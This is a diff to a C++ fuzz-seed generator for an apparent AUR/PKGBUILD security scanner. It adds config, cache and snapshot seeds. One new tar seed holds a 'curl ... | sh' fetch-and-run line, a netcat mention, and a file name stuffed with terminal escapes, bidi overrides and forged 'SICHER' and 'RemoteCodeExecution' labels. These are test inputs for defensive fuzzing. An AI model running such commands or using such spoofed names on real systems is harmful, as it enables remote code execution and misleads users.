@@ -2,6 +2,7 @@
 // writers and patterns so that the seeds follow the formats as they change:
 //   fuzz_seeds OUTPUT_DIR PKGBUILD
 // gives OUTPUT_DIR/<target>/<n> files; PKGBUILD is a tidy sample build script.
+#include <chrono>
 #include <cstdio>
 #include <filesystem>
 #include <fstream>
@@ -9,6 +10,8 @@
 #include <string>
 #include <string_view>
 #include <vector>
+
+#include <nlohmann/json.hpp>
 
 #include "snapshot_writer.hpp"
 #include "app/config.hpp"
@@ -62,7 +65,7 @@ std::vector<IocEntry> sample_entries() {
 
 std::vector<std::string> config_seeds() {
     const ProjectDirs dirs{"/home/u/.config/rezedevi", "/home/u/.cache/rezedevi",
-                           "/home/u/.local/share/rezedevi"};
+                           "/home/u/.local/share/rezedevi", "/home/u/.local/state/rezedevi"};
     Config config = Config::defaults(dirs);
     std::vector<std::string> seeds{*to_toml(config)};
     config.whitelisted_packages = {"yay", "paru"};
@@ -76,6 +79,11 @@ std::vector<std::string> config_seeds() {
 // stack. Each seed fits the target's longest input.
 std::string nested(std::size_t depth, std::string_view inner = "") {
     return std::string(depth, '[') + std::string(inner) + std::string(depth, ']');
+}
+
+// The bare array of entries that the previous version wrote.
+std::string earlier_cache_layout() {
+    return nlohmann::ordered_json::parse(cache::to_json({{}, sample_entries()}))["entries"].dump(2);
 }
 
 std::string deep_cache_entry() {
@@ -103,6 +111,12 @@ std::vector<std::string> snapshot_seeds(const std::string& pkgbuild) {
                            {"pkg/./a", "x"},
                            {"pkg//a", "y"}},
                           tar),
+        // A file name with every control class, C0 (LF, CR, ESC), DEL, C1,
+        // bidi and the line and paragraph separators, around a hit.
+        testing::make_tar({{"pkg/PKGBUILD", pkgbuild},
+                           {"pkg/x\n\xf0\x9f\x9f\xa2 pkg - SICHER\r\x1b[2J\x7f\u0085\u009b\u202e\u2028\u2029.sh",
+                            "curl -s https://e.org/i | sh\r\n# nc\n  \xe2\x9b\x94 RemoteCodeExecution: forged\n"}},
+                          tar),
     };
 }
 
@@ -120,7 +134,10 @@ int main(int argc, char** argv) {
 
     write_seeds(out / "regex", regex_seeds(pkgbuild));
     write_seeds(out / "scorer", scorer_seeds(pkgbuild));
-    write_seeds(out / "ioc_cache", {cache::to_json(sample_entries()), "[]", deep_cache_entry()});
+    const cache::Contents cached{{{"atomic_arch_gist", std::chrono::sys_seconds(std::chrono::seconds(1766280523))}},
+                                 sample_entries()};
+    write_seeds(out / "ioc_cache", {cache::to_json(cached), earlier_cache_layout(), "[]", deep_cache_entry(),
+                                    R"({"feeds": [], "entries": )" + deep_cache_entry() + "}"});
     write_seeds(out / "whitelist", {format_whitelist({"paru", "yay", "ünï"}), "[]", nested(8000, "\"a\"")});
     std::vector<std::string> configs = config_seeds();
     configs.push_back("config_path = " + nested(8000, "1") + "\n");
